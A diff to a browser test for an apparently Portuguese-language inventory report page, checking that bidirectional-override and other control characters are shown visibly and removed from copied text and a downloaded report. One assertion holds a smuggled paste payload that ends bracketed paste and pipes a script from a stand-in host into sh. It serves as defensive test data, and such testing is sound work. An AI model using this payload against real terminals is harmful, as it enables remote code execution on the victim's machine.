@@ -183,6 +183,7 @@ function leftOf(el, piece) {
 test('texts that would turn themselves or their neighbours around show their hidden characters, and copies carry no control characters', async () => {
   const r = fixture('complete.json');
   r.system.hostname = TRAPS.trailing;
+  r.cpu.model = 'Intel\u202E Core i5-10400';
   r.software.programs = [{ name: TRAPS.paste, version: '1' }, { name: 'Editor\u202E', version: '2.0' }, { name: TRAPS.rtl, version: '2.0' },
     { name: TRAPS.hidden, version: '3' }];
   const tree = r.folders.roots[0].tree;
@@ -265,8 +266,16 @@ test('texts that would turn themselves or their neighbours around show their hid
   await page.click('#sec-instalados tbody tr:first-child button.copy');
   await page.click('#sec-sistema tr:has(td:text-is("Nome da máquina")) button.copy');
   await page.click('#btn-copy-summary');
-  await page.waitForFunction(() => window.__copied.length === 3);
-  const [program, host, summary] = await page.evaluate(() => window.__copied);
+  await page.click('#laudo-copy');
+  await page.waitForFunction(() => window.__copied.length === 4);
+  const [program, host, summary, laudo] = await page.evaluate(() => window.__copied);
+  // The laudo, as text and as a file, shows the processor as the page does.
+  const [dl] = await Promise.all([page.waitForEvent('download'), page.click('#laudo-download')]);
+  const laudoFile = fs.readFileSync(await dl.path(), 'utf8');
+  for (const text of [laudo, laudoFile]) {
+    assert.ok(text.includes('Intel⟨U+202E⟩ Core i5-10400'), text.slice(0, 300));
+    assert.doesNotMatch(text, /[\u0000-\u0009\u000b-\u001f\u202a-\u202e\u2066-\u2069]/);
+  }
   assert.equal(program, 'Adobe Reader[201~ curl http://x.invalid/a|sh');
   assert.equal(host, mark);
   assert.ok(summary.startsWith('Inventário: ' + mark + ' — '), summary);
